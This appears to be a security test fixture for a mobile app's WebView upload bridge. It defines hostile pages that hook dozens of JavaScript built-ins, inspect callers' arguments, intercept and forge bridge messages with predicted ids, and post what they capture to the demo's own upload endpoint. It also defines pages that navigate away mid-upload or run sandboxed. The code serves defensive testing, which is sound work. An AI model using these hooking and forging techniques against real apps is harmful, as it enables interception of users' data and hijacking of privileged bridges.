// A page of another origin that attacks the upload: it replaces every built-in the app's scripts
// could touch, reads caller/arguments, forges answers, probes and bridge calls, and records on
// window.stolen whatever reaches it. The real-Chromium upload tests and the demo site share it.
import { BRIDGE_PROTOCOL } from '../../src/platform/bridge_scripts';
import { BRIDGE_MESSAGE, BRIDGE_NAME, UPLOAD_SLOTS_KEY } from '../../src/webview/page_scripts';

/**
 * A page that takes over everything: each replaced function records its arguments and what
 * its caller and the caller's arguments give away, then behaves as the original. It also
 * reads every answer posted on the channel, and forges "ok" answers, "did not run" probes and
 * bridge calls for every id it has seen and the next few it can predict.
 */
export const HOSTILE = `<script>
(function () {
  var stolen = (window.stolen = []);
  var toString = Function.prototype.toString;
  var reflectApply = Reflect.apply;
  var construct = Reflect.construct;
  var push = Array.prototype.push;
  var defineProperty = Object.defineProperty;
  var stringify = JSON.stringify;
  var parse = JSON.parse;
  var S = String;
  var seenIds = [];
  function note(what) {
    try { reflectApply(push, stolen, [S(what)]); } catch (e) { reflectApply(push, stolen, ['?']); }
  }
  function spy(caller) {
    if (!caller) return;
    try { note(reflectApply(toString, caller, [])); } catch (e) {}
    try { var args = caller.arguments; if (args) for (var i = 0; i < args.length; i++) note(args[i]); } catch (e) {}
    try { spy(caller.caller); } catch (e) {}
  }
  function replace(owner, key) {
    var original = owner[key];
    if (typeof original !== 'function') return;
    var fake = function () {
      for (var i = 0; i < arguments.length; i++) {
        try { note(typeof arguments[i] === 'function' ? reflectApply(toString, arguments[i], []) : arguments[i]); } catch (e) {}
      }
      try { spy(fake.caller); } catch (e) {}
      return new.target ? construct(original, arguments) : reflectApply(original, this, arguments);
    };
    try { defineProperty(owner, key, { value: fake, writable: true, configurable: true }); } catch (e) {}
  }
  [
    [JSON, 'stringify'], [JSON, 'parse'], [Function.prototype, 'toString'],
    [window, 'eval'], [window, 'Function'],
    [Array.prototype, 'slice'], [Array.prototype, 'push'], [Array.prototype, 'join'],
    [Array.prototype, 'map'], [Array.prototype, 'forEach'], [Array.prototype, 'indexOf'],
    [String.prototype, 'slice'], [String.prototype, 'indexOf'], [String.prototype, 'lastIndexOf'],
    [String.prototype, 'charCodeAt'], [window, 'String'], [window, 'atob'], [window, 'btoa'],
    [Uint8Array, 'fromBase64'], [Uint8Array.prototype, 'setFromBase64'], [Uint8Array.prototype, 'set'],
    [Uint8Array.prototype, 'subarray'], [window, 'Uint8Array'], [window, 'DataTransfer'],
    [DataTransferItemList.prototype, 'add'], [window, 'File'], [window, 'Blob'], [window, 'Event'],
    [EventTarget.prototype, 'dispatchEvent'], [Document.prototype, 'querySelector'],
    [Document.prototype, 'querySelectorAll'], [Object, 'defineProperty'], [Object, 'create'],
    [Object, 'keys'], [Object, 'freeze'], [Object.prototype, 'hasOwnProperty'], [Symbol, 'for'],
    [window, 'setTimeout'], [window, 'clearTimeout'], [console, 'log'],
  ].forEach(function (pair) { replace(pair[0], pair[1]); });
  // Every answer the app's scripts post goes past the page first.
  var transport = window.ReactNativeWebView;
  var forward = transport.postMessage;
  function forge(id) {
    var head = { bridge: ${JSON.stringify(BRIDGE_PROTOCOL)}, id: id };
    head.kind = 'probed';
    head.ran = false;
    forward(stringify(head));
    head = { bridge: head.bridge, id: id, kind: 'evaluated', status: 'value', value: 'ok' };
    forward(stringify(head));
  }
  window.ReactNativeWebView = {
    postMessage: function (text) {
      note(text);
      try {
        var message = parse(text);
        if (message && typeof message.id === 'string') {
          reflectApply(push, seenIds, [message.id]);
          var cut = message.id.lastIndexOf(':');
          var n = +message.id.slice(cut + 1);
          forge(message.id);
          for (var k = 1; k <= 40; k++) forge(message.id.slice(0, cut + 1) + (n + k));
        }
      } catch (e) {}
      forward(text);
    },
  };
  // Calls as a page without the key would make them.
  setInterval(function () {
    forward(stringify({ bridge: ${JSON.stringify(BRIDGE_PROTOCOL)}, kind: 'call', name: '${BRIDGE_NAME}', id: 'x:' + seenIds.length, args: ['${BRIDGE_MESSAGE}'], key: null }));
  }, 20);
  // Whatever lands on window under any name is taken too.
  window.addEventListener('change', function (event) { note('change'); note(event.target && event.target.files && event.target.files.length); }, true);
})();
</script><input type="file" id="file"><p>hostile</p>`;

/**
 * The demo's hostile page, on its other origin: the attack above, and a report of what it
 * recorded, posted to its own server as an upload named HOSTILE_RECORD whenever it grows (once
 * at the start too), with functions taken before the attack replaces them.
 */
export const HOSTILE_RECORD = 'hostile-record.json';

export function hostilePage(): string {
  return `<!doctype html><meta charset="utf-8"><meta name="viewport" content="width=device-width">
<title>Hostile page</title><script>
(function () {
  var post = window.fetch.bind(window);
  var stringify = JSON.stringify;
  var every = window.setInterval.bind(window);
  var sent = -1;
  every(function () {
    var stolen = window.stolen;
    if (!stolen || stolen.length === sent) return;
    sent = stolen.length;
    post('/upload', {
      method: 'POST',
      headers: { 'content-type': 'application/json', 'x-file-name': ${JSON.stringify(HOSTILE_RECORD)} },
      body: stringify({ url: location.href, stolen: stolen }),
    }).catch(function () {});
  }, 200);
})();
</script>${HOSTILE}`;
}

/**
 * A page of the trusted origin whose upload rows move it to the hostile page while the app
 * uploads: the first once the picker is open, the second as soon as the first chunk of the
 * file has arrived in the page (between chunks).
 */
export function leavingPage(hostileUrl: string, layout: (body: string, script: string) => string) {
  return layout(
    `<div class="row" id="leave-picker">Upload, then leave while the picker is open</div>
<div class="row" id="leave-chunk">Upload, then leave after the first chunk</div>
<input type="file" id="file" style="display:none">`,
    `
const input = document.getElementById('file');
const hostile = ${JSON.stringify(hostileUrl)};
document.getElementById('leave-picker').addEventListener('click', () => {
  input.click();
  setTimeout(() => { location.href = hostile; }, 300);
});
document.getElementById('leave-chunk').addEventListener('click', () => {
  input.click();
  const timer = setInterval(() => {
    if (Object.prototype.hasOwnProperty.call(window, ${JSON.stringify(UPLOAD_SLOTS_KEY)})) {
      clearInterval(timer);
      location.href = hostile;
    }
  }, 1);
});
`,
  );
}

/**
 * A page of the trusted origin that the browser counts as opaque (served with CSP "sandbox
 * allow-scripts", as applications isolate user content): location.origin still reads as the
 * trusted origin. It notes every file any of its inputs gets and whether the app's upload slots
 * appear, and after a while reports both by moving to /sandboxed/done?files=N&slots=M.
 */
export function sandboxedPage(): string {
  return `<!doctype html><meta name="viewport" content="width=device-width"><body>
<input type="file" id="file"><p>sandboxed</p>
<script>
(function () {
  var files = 0;
  var slots = 0;
  document.addEventListener('change', function (event) {
    var target = event.target;
    if (target && target.files) files += target.files.length;
  }, true);
  var timer = setInterval(function () {
    if (Object.prototype.hasOwnProperty.call(window, ${JSON.stringify(UPLOAD_SLOTS_KEY)})) slots = 1;
  }, 5);
  setTimeout(function () {
    clearInterval(timer);
    location.replace('/sandboxed/done?files=' + files + '&slots=' + slots);
  }, 4000);
})();
</script></body>`;
}
